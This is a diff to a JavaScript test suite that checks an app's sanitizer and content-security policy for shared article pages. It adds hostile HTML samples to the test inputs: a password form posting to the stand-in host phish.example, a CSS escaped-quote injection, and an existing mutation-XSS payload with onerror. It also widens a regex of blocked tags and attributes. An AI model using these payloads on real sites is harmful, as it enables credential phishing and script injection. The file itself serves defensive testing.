@@ -59,6 +59,9 @@ describe('shared article pages', () => {
     '<style>body{display:none}</style>',
     '<div style="position:fixed;inset:0;z-index:9;color:red">cover</div>',
     '<form action="/api/Member/Profile/edit"><input name="fields[email]"></form>',
+    '<form action="http://phish.example/"><input type="password" name="p"><button formaction="http://phish.example/b">Gửi</button></form>',
+    // The backslash escapes the quote for a CSS parser: what follows is a declaration of its own.
+    '<div style="color: red\\&quot;; position: fixed; inset: 0">escaped</div>',
     // Unclosed, it holds whatever follows: last, so that the text before it stays to be seen.
     '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>',
   ];
@@ -71,7 +74,10 @@ describe('shared article pages', () => {
     expect(main).toContain('Tóm tắt');
     expect(main).toContain('Nội dung');
     expect(main).toContain('cover');
-    expect(main).not.toMatch(/<script|<iframe|<style|\sonerror=|\sonload=|javascript:|position:\s*fixed|z-index/i);
+    expect(main).toContain('escaped');
+    expect(main).not.toMatch(
+      /<script|<iframe|<style|<form|\saction=|\sformaction=|\sonerror=|\sonload=|javascript:|position:\s*fixed|z-index/i,
+    );
   });
 
   it('are served with a policy that runs no script and may be framed by the app only', async () => {
@@ -131,6 +137,7 @@ describe('the app shell', () => {
       expect(policy.get('script-src')).toEqual(["'self'", hash('window.early = 1;')]);
       expect(policy.get('frame-ancestors')).toEqual(["'self'"]);
       expect(policy.get('object-src')).toEqual(["'none'"]);
+      expect(policy.get('form-action')).toEqual(["'self'"]);
     }
   });
 
